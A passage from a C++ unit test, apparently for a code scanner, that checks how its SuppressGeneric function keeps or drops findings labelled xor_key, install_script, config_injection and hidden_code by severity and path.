      {"the strongest finding of the path counts",
       {f("xor_key", Severity::kWarning, "/a"), f("install_script", Severity::kHigh, "/a"),
        f("xor_key", Severity::kCritical, "/a")},
       {"xor_key", "xor_key"}},
      {"findings without a path note nothing",
       {f("config_injection", Severity::kCritical, ""), f("hidden_code", Severity::kHigh, "")},
       {"config_injection", "hidden_code"}},
      {"a path without other findings counts as INFO",
       {f("hidden_code", Severity::kInfo, "/a")},
       {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto out = SuppressGeneric(c.in);
    EXPECT_EQ(Categories(out), c.kept);
    for (const auto& kept : out) {
      EXPECT_NE(std::find(c.in.begin(), c.in.end(), kept), c.in.end());  // same records
    }
  }
}

}  // namespace
}  // namespace rookhollow::scan::testing
